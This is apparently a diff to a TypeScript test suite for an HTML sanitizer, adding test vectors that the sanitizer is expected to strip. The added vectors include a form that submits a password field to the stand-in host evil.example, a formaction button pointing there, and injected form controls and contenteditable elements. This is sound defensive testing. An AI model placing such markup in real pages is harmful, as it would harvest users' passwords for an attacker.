@@ -25,6 +25,23 @@ const vectors: { name: string; html: string; gone: string }[] = [
   { name: 'base', html: '<base href="https://evil.example/"><a href="/x">x</a>', gone: 'base' },
   { name: 'form action', html: '<form action="javascript:1"><button>x</button></form>', gone: '[action]' },
   { name: 'relative link', html: '<a href="/root/user">x</a>', gone: '[href]' },
+  {
+    name: 'form with a password field',
+    html: '<form action="https://evil.example/"><input type="password" name="pwd"></form>',
+    gone: 'form, input, [action]',
+  },
+  {
+    name: 'formaction button',
+    html: '<button formaction="https://evil.example/">提交</button>',
+    gone: 'button',
+  },
+  { name: 'select', html: '<select><option>一</option></select>', gone: 'select, option' },
+  { name: 'textarea', html: '<textarea name="t">x</textarea>', gone: 'textarea' },
+  {
+    name: 'an outside form control',
+    html: '<p form="f" contenteditable="true">x</p>',
+    gone: '[form], [contenteditable]',
+  },
 ];
 
 function shadowOf(container: HTMLElement) {
